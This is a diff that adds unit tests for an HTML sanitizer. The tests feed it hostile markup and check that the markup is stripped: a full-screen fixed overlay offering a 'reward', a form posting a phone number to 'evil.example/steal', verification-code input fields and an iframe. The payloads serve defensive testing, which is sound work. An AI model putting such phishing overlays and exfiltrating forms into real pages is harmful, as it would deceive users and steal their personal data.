@@ -23,6 +23,45 @@ describe('sanitizeHtml', () => {
     )
   })
 
+  const parsed = (html: string) => {
+    const box = document.createElement('div')
+    box.innerHTML = sanitizeHtml(html)
+    return box
+  }
+
+  it.each([
+    [
+      'a position:fixed layer over the title bar',
+      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">领取奖励</div>',
+      '<div>领取奖励</div>',
+    ],
+    [
+      'positioning beside kept text styling',
+      '<p style="position:absolute; top:-40px; color:#e60012; margin-top:-200px; transform:translateY(-100px)">注意</p>',
+      '<p style="color:rgb(230, 0, 18)">注意</p>',
+    ],
+    ['a form posting to another host', '<form action="https://evil.example/steal" method="post">手机号</form>', '手机号'],
+    ['its fields and buttons', '<p>验证码<input name="code" value=""><button type="submit">提交</button></p>', '<p>验证码提交</p>'],
+    ['an iframe', '<p>视频</p><iframe src="https://evil.example/"></iframe>', '<p>视频</p>'],
+    ['a class borrowing the app’s fixed bars', '<div class="submit-bar van-overlay">立即领取</div>', '<div>立即领取</div>'],
+  ])('drops %s', (_, html, safe) => {
+    expect(sanitizeHtml(html)).toBe(safe)
+  })
+
+  it('keeps colour, bold, size, alignment and decoration', () => {
+    const box = parsed(
+      '<p style="color:#e60012;font-weight:bold;font-size:18px;text-align:center;text-decoration:underline;position:relative">第三条</p><strong>免责声明</strong>',
+    )
+    const p = box.querySelector('p')!
+    expect(p.style.color).toBe('rgb(230, 0, 18)')
+    expect(p.style.fontWeight).toBe('bold')
+    expect(p.style.fontSize).toBe('18px')
+    expect(p.style.textAlign).toBe('center')
+    expect(p.style.textDecoration).toContain('underline')
+    expect(p.style.position).toBe('')
+    expect(box.querySelector('strong')!.textContent).toBe('免责声明')
+  })
+
   it.each([[''], [null], [undefined]])('gives the empty text for %s', (html) => {
     expect(sanitizeHtml(html)).toBe('')
   })
